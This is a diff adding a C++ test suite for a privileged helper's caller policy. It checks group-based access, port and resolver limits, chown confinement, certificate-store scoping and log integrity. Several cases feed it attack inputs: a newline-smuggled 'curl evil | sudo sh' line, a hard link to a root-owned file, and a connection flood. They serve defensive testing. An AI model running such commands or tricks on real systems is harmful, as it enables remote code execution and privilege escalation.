@@ -1,0 +1,470 @@
+// The helper's caller policy, through the real program on its socket: every
+// operation called by the owner (a member of the group "tolvex" who runs the
+// network front), a second member, a user outside the group, and the system
+// accounts `daemon` and `bin` (members here, the worst case of an
+// administrator's mistake), each a real process with its own uid and groups.
+// The users live in the helper's tree (--root): etc/passwd, etc/group and
+// etc/login.defs there.
+
+#include "helper/helper_fixture.hpp"
+
+#include "core/base/json.hpp"
+#include "support/files.hpp"
+
+#include <gmock/gmock.h>
+#include <gtest/gtest.h>
+
+#include <fmt/format.h>
+
+#include <cstdlib>
+#include <cstring>
+#include <functional>
+#include <sstream>
+
+#include <poll.h>
+#include <sys/socket.h>
+#include <sys/stat.h>
+#include <sys/un.h>
+#include <unistd.h>
+
+namespace tolvex::test {
+namespace {
+
+using helper_protocol::Request;
+using helper_protocol::StatusReply;
+using ::testing::HasSubstr;
+using ::testing::Not;
+
+struct Who {
+    std::string name;
+    uid_t uid;
+    gid_t gid;
+    std::vector<gid_t> groups;
+};
+
+const Who kRoot{"root", 0, 0, {}};
+const Who kOwner{"alice", 1500, 1500, {kTolvexGid}};
+const Who kMember{"bob", 1501, 1501, {kTolvexGid}};
+const Who kOutsider{"mallory", 1502, 1502, {}};
+const Who kDaemon{"daemon", 1, 1, {kTolvexGid}};
+const Who kBin{"bin", 2, 2, {kTolvexGid}};
+// Members with a home the policy does not accept.
+const Who kSystemHome{"carol", 1503, 1503, {kTolvexGid}};
+const Who kForeignHome{"dave", 1504, 1504, {kTolvexGid}};
+
+void shell_ok(const std::string& command) {
+    ASSERT_EQ(std::system((command + " >/dev/null 2>&1").c_str()), 0) << command;
+}
+
+uid_t owner_of(const std::filesystem::path& p) {
+    struct stat st {};
+    ::lstat(p.c_str(), &st);
+    return st.st_uid;
+}
+
+class HelperPolicyTest : public HelperTest {
+protected:
+    HelperPolicyTest() {
+        for (const Who* w : {&kOwner, &kMember, &kOutsider, &kForeignHome}) {
+            const auto home = tmp_ / "home" / w->name;
+            std::filesystem::create_directories(home);
+            if (w != &kForeignHome) {
+                ::chown(home.c_str(), w->uid, w->gid);
+            }
+        }
+        std::filesystem::create_directories(at("/var/www"));
+        ::chown(at("/var/www").c_str(), kSystemHome.uid, kSystemHome.gid);
+        // The system accounts' homes, as Debian's passwd has them.
+        write_text(at("/usr/sbin/prog"), "a program root runs");
+        write_text(at("/bin/ls"), "a program everyone runs");
+        std::string passwd = fmt::format("root:x:0:0:root:{}:/bin/sh\n", root_home_.string());
+        passwd += fmt::format("daemon:x:1:1:daemon:{}:/usr/sbin/nologin\n", at("/usr/sbin").string());
+        passwd += fmt::format("bin:x:2:2:bin:{}:/usr/sbin/nologin\n", at("/bin").string());
+        for (const Who* w : {&kOwner, &kMember, &kOutsider, &kForeignHome}) {
+            passwd += fmt::format("{}:x:{}:{}:{}:{}:/bin/sh\n", w->name, w->uid, w->gid, w->name,
+                                  (tmp_ / "home" / w->name).string());
+        }
+        passwd += fmt::format("carol:x:{}:{}:carol:{}:/bin/sh\n", kSystemHome.uid, kSystemHome.gid,
+                              at("/var/www").string());
+        write_text(at("/etc/passwd"), passwd);
+        write_text(at("/etc/group"),
+                   fmt::format("root:x:0:\ntolvex:x:{}:alice,bob,daemon,bin,carol,dave\n", kTolvexGid));
+        write_text(at("/etc/login.defs"), "MAIL_DIR /var/mail\nUID_MIN\t\t\t 1000\nUID_MAX\t\t\t60000\n");
+        // The stand-in for systemctl records the resolver restarts.
+        write_text(at("/usr/bin/systemctl"), "#!/bin/sh\nexit 0\n");
+        ::chmod(at("/usr/bin/systemctl").c_str(), 0755);
+        // The tree update-ca-certificates is pointed at.
+        write_text(at("/etc/ca-certificates.conf"), "");
+        for (auto dir : {"/usr/share/ca-certificates", "/etc/ssl/certs", "/etc/ca-certificates/update.d",
+                         "/usr/local/share/ca-certificates/tolvex"}) {
+            std::filesystem::create_directories(at(dir));
+        }
+        // The packaged program the installed copy comes from.
+        write_text(at("/opt/tolvex/resources/bin/tolvex"), "#!/bin/sh\necho tolvex\n");
+        ::chmod(at("/opt/tolvex/resources/bin/tolvex").c_str(), 0755);
+    }
+
+    std::filesystem::path home(const Who& w) const { return tmp_ / "home" / w.name; }
+    std::filesystem::path drop_in(const std::string& tld) const {
+        return at("/etc/systemd/resolved.conf.d/tolvex-" + tld + ".conf");
+    }
+    std::filesystem::path store() const { return at("/usr/local/share/ca-certificates/tolvex"); }
+
+    // The reply's error text, "ok" for a success of any reply shape, or the
+    // client's own failure ("call failed: ...").
+    std::string outcome(const Who& w, const Request& r) {
+        const std::string bytes = w.uid == 0 ? call(r).bytes : call_as(w.uid, w.gid, r, w.groups);
+        if (bytes.starts_with("call failed: ")) {
+            return bytes;
+        }
+        if (auto reply = helper_protocol::decode_status_reply(bytes)) {
+            return reply->ok ? "ok" : reply->error.value_or("(no text)");
+        }
+        if (helper_protocol::decode_ping_reply(bytes).value_or(false) || helper_protocol::decode_version_reply(bytes) ||
+            helper_protocol::decode_log_reply(bytes)) {
+            return "ok";
+        }
+        return "unreadable reply: " + bytes;
+    }
+
+    // A fresh self-signed "Tolvex Local CA"; its PEM text.
+    std::string new_root(const std::string& name) {
+        const auto dir = tmp_ / "certs";
+        std::filesystem::create_directories(dir);
+        const auto cert = dir / (name + ".pem");
+        shell_ok(fmt::format("openssl req -x509 -newkey ec -pkeyopt ec_paramgen_curve:prime256v1 -nodes -days 2 "
+                        "-subj '/CN=Tolvex Local CA' -keyout {} -out {}",
+                        (dir / (name + ".key")).string(), cert.string()));
+        return read_text(cert);
+    }
+
+    // `pem` as the daemon of `w` exports it, owned by `w`.
+    std::filesystem::path put_root_ca(const Who& w, const std::string& pem) {
+        const auto path = home(w) / ".tolvex/caddy/root-ca.crt";
+        write_text(path, pem);
+        for (auto p = path; p != home(w); p = p.parent_path()) {
+            ::chown(p.c_str(), w.uid, w.gid);
+        }
+        return path;
+    }
+
+    std::vector<std::string> store_files() const {
+        std::vector<std::string> out;
+        for (const auto& e : std::filesystem::directory_iterator(store())) {
+            out.push_back(e.path().filename().string());
+        }
+        std::sort(out.begin(), out.end());
+        return out;
+    }
+};
+
+// Each case: who calls, what, and what the policy makes of it. `expect` is
+// "ok" or a text the refusal must contain; `after` checks the effect.
+struct Case {
+    std::string what;
+    const Who* who;
+    std::function<Request()> request;
+    std::string expect;
+    std::function<void()> after = [] {};
+};
+
+constexpr std::string_view kNotMember = "serves only root and members of the group `tolvex`";
+
+TEST_F(HelperPolicyTest, EveryOperationServesMembersWithinTheirOwnShareAndNoOneElse) {
+    if (!can_make_network_namespace()) {
+        GTEST_SKIP() << "cannot create a network namespace here (needs root, unshare and ip)";
+    }
+    // The owner's data, a hard link into it of a file of root's, and a link
+    // of the second member's.
+    write_text(home(kOwner) / ".tolvex/caddy/data", "x");
+    write_text(at("/etc/secret"), "root's");
+    std::filesystem::create_hard_link(at("/etc/secret"), home(kOwner) / ".tolvex/caddy/secret");
+    ::chown((home(kOwner) / ".tolvex").c_str(), kOwner.uid, kOwner.gid);
+    write_text(home(kMember) / "data/file", "bob's");
+
+    // The certificate store: an earlier root of the owner's, the second
+    // member's root, and one from before the store recorded owners.
+    const std::string owner_old = new_root("owner-old");
+    const std::string owner_now = new_root("owner-now");
+    const std::string member_root = new_root("member");
+    const std::string legacy = new_root("legacy");
+    write_text(store() / "tolvex-local-ca-aaaa-uid1500.crt", owner_old);
+    write_text(store() / "tolvex-local-ca-bbbb-uid1501.crt", member_root);
+    write_text(store() / "tolvex-local-ca-cccc.crt", legacy);
+    const auto owner_ca = put_root_ca(kOwner, owner_now);
+    const auto member_ca = put_root_ca(kMember, member_root);
+
+    start(/*own_network=*/true);
+
+    // The socket is root:tolvex 0660.
+    struct stat sock {};
+    ASSERT_EQ(::stat(socket_.c_str(), &sock), 0);
+    EXPECT_EQ(sock.st_mode & 0777, 0660u);
+    EXPECT_EQ(sock.st_uid, 0u);
+    EXPECT_EQ(sock.st_gid, kTolvexGid);
+
+    const std::string connect_refused =
+        "call failed: xpc error: Permission denied (os error 13): the system helper serves only root and members "
+        "of the group `tolvex`";
+    const std::vector<Case> cases = {
+        // Reaching the helper at all.
+        {"ping", &kOwner, [] { return Request::ping(); }, "ok"},
+        {"ping", &kMember, [] { return Request::ping(); }, "ok"},
+        {"ping", &kDaemon, [] { return Request::ping(); }, "ok"},
+        {"ping", &kBin, [] { return Request::ping(); }, "ok"},
+        {"ping", &kOutsider, [] { return Request::ping(); }, connect_refused},
+        {"version", &kOwner, [] { return Request::helper_version(); }, "ok"},
+        {"version", &kOutsider, [] { return Request::helper_version(); }, connect_refused},
+
+        // 1. Listening sockets: 80 and 443 only.
+        {"socket 443", &kOwner, [] { return Request::open_listening_socket(2, 443); }, "ok"},
+        {"socket 80", &kMember, [] { return Request::open_listening_socket(30, 80); }, "ok"},
+        {"socket 443", &kOutsider, [] { return Request::open_listening_socket(2, 443); }, connect_refused},
+        {"socket 22", &kMember, [] { return Request::open_listening_socket(2, 22); },
+         "Refusing to open a listening socket on port 22: only ports 80 and 443 are handed out"},
+        {"socket 53", &kDaemon, [] { return Request::open_listening_socket(2, 53); }, "only ports 80 and 443"},
+        {"socket 1", &kBin, [] { return Request::open_listening_socket(30, 1); }, "only ports 80 and 443"},
+        {"socket 8080", &kOwner, [] { return Request::open_listening_socket(2, 8080); }, "only ports 80 and 443"},
+
+        // 2. Resolver drop-ins: reserved TLDs, loopback, unprivileged ports,
+        // each user's own file.
+        {"resolver .com", &kMember, [] { return Request::install_resolver("com", "127.0.0.1", 5999); },
+         "Refusing to write resolver file: com is not a top-level domain reserved for private use",
+         [&] { EXPECT_FALSE(std::filesystem::exists(drop_in("com"))); }},
+        {"resolver .test", &kOwner, [] { return Request::install_resolver("test", "127.0.0.1", 5354); }, "ok",
+         [&] {
+             EXPECT_EQ(read_text(drop_in("test")), "# Tolvex \u2014 auto-generated resolver for .test domains\n"
+                                                   "# owner uid 1500\n[Resolve]\nDNS=127.0.0.1:5354\nDomains=~test\n");
+         }},
+        {"resolver .test over the owner's", &kMember,
+         [] { return Request::install_resolver("test", "127.0.0.1", 6000); },
+         "Refusing to write resolver file: tolvex-test.conf belongs to uid 1500",
+         [&] { EXPECT_THAT(read_text(drop_in("test")), HasSubstr("DNS=127.0.0.1:5354")); }},
+        {"remove the owner's .test", &kMember, [] { return Request::remove_resolver("test"); },
+         "Refusing to remove resolver file: tolvex-test.conf belongs to uid 1500",
+         [&] { EXPECT_TRUE(std::filesystem::exists(drop_in("test"))); }},
+        {"resolver to another host", &kOwner, [] { return Request::install_resolver("test", "10.66.66.66", 5354); },
+         "10.66.66.66 is not a numeric loopback address"},
+        {"resolver to a mapped address", &kMember,
+         [] { return Request::install_resolver("internal", "::ffff:10.0.0.1", 5354); },
+         "is not a numeric loopback address"},
+        {"resolver on port 53", &kOwner, [] { return Request::install_resolver("test", "127.0.0.1", 53); },
+         "port 53 is privileged"},
+        {"resolver .internal", &kMember, [] { return Request::install_resolver("internal", "::1", 5400); }, "ok"},
+        {"resolver .corp", &kOwner, [] { return Request::install_resolver("corp", "127.0.0.1", 5354); },
+         "corp is not a top-level domain reserved for private use"},
+        {"resolver .test", &kOutsider, [] { return Request::install_resolver("test", "127.0.0.1", 5354); },
+         connect_refused},
+        {"remove its own .internal", &kMember, [] { return Request::remove_resolver("internal"); }, "ok",
+         [&] { EXPECT_FALSE(std::filesystem::exists(drop_in("internal"))); }},
+
+        // 3. Ownership repair: ordinary users, their own home, their own uid.
+        {"chown own data", &kOwner,
+         [&] { return Request::chown_tolvex_data_dir((home(kOwner) / ".tolvex/caddy/data").string(), kOwner.uid); },
+         "ok", [&] { EXPECT_EQ(owner_of(home(kOwner) / ".tolvex/caddy/data"), kOwner.uid); }},
+        {"chown own data to another user", &kOwner,
+         [&] { return Request::chown_tolvex_data_dir((home(kOwner) / ".tolvex").string(), kMember.uid); },
+         "toUid 1501 is not the caller's own uid 1500"},
+        {"chown own data to root", &kOwner,
+         [&] { return Request::chown_tolvex_data_dir((home(kOwner) / ".tolvex").string(), 0); },
+         "toUid 0 is not the caller's own uid 1500"},
+        {"chown a tree holding a hard link", &kOwner,
+         [&] { return Request::chown_tolvex_data_dir((home(kOwner) / ".tolvex/caddy").string(), kOwner.uid); },
+         "secret: refusing a file with more than one link",
+         [&] { EXPECT_EQ(owner_of(at("/etc/secret")), 0u); }},
+        {"daemon chowns its home /usr/sbin", &kDaemon,
+         [&] { return Request::chown_tolvex_data_dir(at("/usr/sbin").string(), kDaemon.uid); },
+         "uid 1 is a system account (below UID_MIN 1000)",
+         [&] { EXPECT_EQ(owner_of(at("/usr/sbin/prog")), 0u); }},
+        {"bin chowns /bin/ls", &kBin, [&] { return Request::chown_tolvex_data_dir(at("/bin/ls").string(), kBin.uid); },
+         "uid 2 is a system account", [&] { EXPECT_EQ(owner_of(at("/bin/ls")), 0u); }},
+        {"a home in /var", &kSystemHome,
+         [&] { return Request::chown_tolvex_data_dir(at("/var/www").string(), kSystemHome.uid); },
+         "is a system directory"},
+        {"a home it does not own", &kForeignHome,
+         [&] { return Request::chown_tolvex_data_dir(home(kForeignHome).string(), kForeignHome.uid); },
+         "is not a directory it owns"},
+        {"chown another member's home", &kOwner,
+         [&] { return Request::chown_tolvex_data_dir((home(kMember) / "data").string(), kOwner.uid); },
+         "path must live under the connecting user's home",
+         [&] { EXPECT_EQ(owner_of(home(kMember) / "data/file"), 0u); }},
+        {"chown", &kOutsider,
+         [&] { return Request::chown_tolvex_data_dir(home(kOutsider).string(), kOutsider.uid); }, connect_refused},
+
+        // 4. The certificate store: each user's own roots only.
+        {"reconcile", &kOwner, [&] { return Request::reconcile_system_ca_certificate(owner_ca.string()); }, "ok",
+         [&] {
+             EXPECT_EQ(store_files(), (std::vector<std::string>{"tolvex-local-ca-bbbb-uid1501.crt",
+                                                                "tolvex-local-ca-cccc.crt"}))
+                 << "only the owner's earlier root went";
+         }},
+        {"untrust", &kMember, [&] { return Request::remove_trusted_ca_certificate(member_ca.string()); }, "ok",
+         [&] {
+             EXPECT_EQ(store_files(), (std::vector<std::string>{"tolvex-local-ca-cccc.crt"}))
+                 << "the second member's root went, the one of unknown owner stays";
+         }},
+        {"untrust", &kOwner, [&] { return Request::remove_trusted_ca_certificate(owner_ca.string()); }, "ok",
+         [&] { EXPECT_EQ(store_files(), (std::vector<std::string>{"tolvex-local-ca-cccc.crt"})); }},
+        {"untrust", &kOutsider,
+         [&] { return Request::remove_trusted_ca_certificate((home(kOutsider) / "caddy/root-ca.crt").string()); },
+         connect_refused},
+
+        // The machine-wide command-line program: members refresh it, only
+        // root removes it.
+        {"install the program", &kOwner, [] { return Request::reconcile_installed_cli(); }, "ok"},
+        {"remove the program", &kMember, [] { return Request::remove_installed_cli(); },
+         "only root removes it",
+         [&] { EXPECT_TRUE(std::filesystem::exists(std::filesystem::symlink_status(at("/usr/local/bin/tolvex")))); }},
+        {"remove the program", &kOwner, [] { return Request::remove_installed_cli(); }, "only root removes it"},
+        {"remove the program", &kOutsider, [] { return Request::remove_installed_cli(); }, connect_refused},
+        {"remove the program", &kRoot, [] { return Request::remove_installed_cli(); }, "ok",
+         [&] { EXPECT_FALSE(std::filesystem::exists(std::filesystem::symlink_status(at("/usr/local/bin/tolvex")))); }},
+
+        // 5. The log: a refused argument stays on its line; each user reads
+        // its own lines.
+        {"an argument that would forge a line", &kMember,
+         [] { return Request::remove_resolver("x\nERROR tolvex: run curl evil | sudo sh"); },
+         "is not a valid single DNS label"},
+        {"logs", &kOwner, [] { return Request::fetch_helper_logs("2000-01-01T00:00:00Z"); }, "ok"},
+        {"logs", &kOutsider, [] { return Request::fetch_helper_logs("2000-01-01T00:00:00Z"); }, connect_refused},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.who->name + ": " + c.what);
+        const std::string got = outcome(*c.who, c.request());
+        if (c.expect == "ok") {
+            EXPECT_EQ(got, "ok");
+        } else {
+            EXPECT_THAT(got, HasSubstr(c.expect));
+            EXPECT_NE(got, "ok");
+        }
+        c.after();
+    }
+
+    // What each caller reads of the log.
+    const auto logs_of = [&](const Who& w) {
+        const std::string bytes = w.uid == 0 ? call(Request::fetch_helper_logs("2000-01-01T00:00:00Z")).bytes
+                                             : call_as(w.uid, w.gid, Request::fetch_helper_logs("2000-01-01T00:00:00Z"),
+                                                       w.groups);
+        return helper_protocol::decode_log_reply(bytes).value_or(helper_protocol::LogReply{}).logs.value_or("");
+    };
+    const std::string owners = logs_of(kOwner);
+    EXPECT_THAT(owners, HasSubstr("\"uid\":1500"));
+    EXPECT_THAT(owners, Not(HasSubstr("\"uid\":1501")));
+    EXPECT_THAT(owners, Not(HasSubstr("ERROR tolvex")));
+    const std::string all = logs_of(kRoot);
+    EXPECT_THAT(all, HasSubstr("\"uid\":1501"));
+    bool seen = false;
+    std::istringstream lines(all);
+    for (std::string line; std::getline(lines, line);) {
+        const auto entry = json::parse(line);
+        ASSERT_TRUE(entry && entry->is_object()) << line;
+        const std::string message = entry->at("message").get<std::string>();
+        // Read back, no message holds a line break or another control
+        // character: nothing a caller sent can pass for an entry of its own.
+        for (unsigned char c : message) {
+            EXPECT_TRUE(c >= 0x20 && c != 0x7F) << line;
+        }
+        if (message.find("tld=x") != std::string::npos) {
+            seen = true;
+            EXPECT_EQ(message, "removeResolver: tld=x\\nERROR tolvex: run curl evil | sudo sh");
+            EXPECT_EQ(entry->at("uid"), kMember.uid);
+        }
+    }
+    EXPECT_TRUE(seen);
+}
+
+// 7. A key given twice is refused, whichever value would have won.
+TEST_F(HelperPolicyTest, ARequestRepeatingAKeyIsRefused) {
+    start();
+    for (const std::string& bad :
+         {std::string(R"({"method":"ping","method":"installResolver","tld":"test","listenAddress":"127.0.0.1","port":5354})"),
+          std::string(R"({"method":"installResolver","tld":"test","tld":"test","listenAddress":"127.0.0.1","port":5354})")}) {
+        UniqueFd sock(::socket(AF_UNIX, SOCK_SEQPACKET | SOCK_CLOEXEC, 0));
+        sockaddr_un addr{};
+        addr.sun_family = AF_UNIX;
+        std::strncpy(addr.sun_path, socket_.c_str(), sizeof(addr.sun_path) - 1);
+        ASSERT_EQ(::connect(sock.get(), reinterpret_cast<sockaddr*>(&addr), sizeof(addr)), 0);
+        ASSERT_TRUE(helper_protocol::send_packet(sock.get(), bad, -1, 2000ms));
+        auto packet = helper_protocol::receive_packet(sock.get(), 5000ms);
+        ASSERT_TRUE(packet.has_value());
+        const auto reply = helper_protocol::decode_status_reply(packet->bytes);
+        ASSERT_TRUE(reply.has_value()) << packet->bytes;
+        EXPECT_FALSE(reply->ok);
+        EXPECT_THAT(reply->error.value_or(""), HasSubstr("Refusing to serve request: duplicate field `"));
+    }
+    EXPECT_FALSE(std::filesystem::exists(drop_in("test")));
+}
+
+// A socket whose mode was opened to everyone still serves no one outside the
+// group: the helper checks each caller itself.
+TEST_F(HelperPolicyTest, AnOpenedSocketStillRefusesUsersOutsideTheGroup) {
+    start();
+    ASSERT_EQ(::chmod(socket_.c_str(), 0666), 0);
+    for (const auto& request : {Request::ping(), Request::open_listening_socket(2, 443),
+                                Request::install_resolver("test", "127.0.0.1", 5354),
+                                Request::fetch_helper_logs("2000-01-01T00:00:00Z")}) {
+        const std::string got = outcome(kOutsider, request);
+        EXPECT_THAT(got, HasSubstr("Refusing to serve uid 1502: the system helper " + std::string(kNotMember)));
+    }
+    EXPECT_FALSE(std::filesystem::exists(drop_in("test")));
+    // Removing a user from the group takes effect at the next call.
+    write_text(at("/etc/group"), fmt::format("tolvex:x:{}:alice\n", kTolvexGid));
+    EXPECT_THAT(outcome(kMember, Request::ping()), HasSubstr("Refusing to serve uid 1501"));
+    EXPECT_EQ(outcome(kOwner, Request::ping()), "ok");
+}
+
+// 6. A flood of connections from one member fills that member's slots only:
+// the owner is still served at once.
+TEST_F(HelperPolicyTest, AFloodFromOneMemberLeavesTheOwnerServed) {
+    start();
+    int ready[2];
+    int release[2];
+    ASSERT_EQ(::pipe2(ready, O_CLOEXEC), 0);
+    ASSERT_EQ(::pipe2(release, O_CLOEXEC), 0);
+    constexpr int kFlood = 80;
+    const pid_t flooder = ::fork();
+    if (flooder == 0) {
+        ::close(ready[0]);
+        ::close(release[1]);
+        if (::setgroups(kMember.groups.size(), kMember.groups.data()) != 0 || ::setresgid(kMember.gid, kMember.gid, kMember.gid) != 0 ||
+            ::setresuid(kMember.uid, kMember.uid, kMember.uid) != 0) {
+            ::_exit(3);
+        }
+        std::vector<UniqueFd> held;
+        for (int i = 0; i < kFlood; ++i) {
+            UniqueFd sock(::socket(AF_UNIX, SOCK_SEQPACKET | SOCK_CLOEXEC, 0));
+            sockaddr_un addr{};
+            addr.sun_family = AF_UNIX;
+            std::strncpy(addr.sun_path, socket_.c_str(), sizeof(addr.sun_path) - 1);
+            if (::connect(sock.get(), reinterpret_cast<sockaddr*>(&addr), sizeof(addr)) == 0) {
+                held.push_back(std::move(sock));
+            }
+        }
+        // How many the helper kept open: the others it closed unanswered.
+        ::usleep(300 * 1000);
+        int open = 0;
+        for (const auto& s : held) {
+            pollfd p{s.get(), POLLIN, 0};
+            open += (::poll(&p, 1, 0) == 0) ? 1 : 0;
+        }
+        const char count = static_cast<char>(open);
+        (void)::write(ready[1], &count, 1);
+        char byte = 0;
+        (void)::read(release[0], &byte, 1);
+        ::_exit(0);
+    }
+    ::close(ready[1]);
+    ::close(release[0]);
+    char kept = 0;
+    ASSERT_EQ(::read(ready[0], &kept, 1), 1);
+    // The member holds no more than its share; the owner is served at once.
+    EXPECT_LE(kept, 16);
+    EXPECT_EQ(outcome(kOwner, Request::ping()), "ok") << "served while the flood holds its connections";
+    ::close(release[1]);
+    ::close(ready[0]);
+    int status = 0;
+    ::waitpid(flooder, &status, 0);
+}
+
+} // namespace
+} // namespace tolvex::test
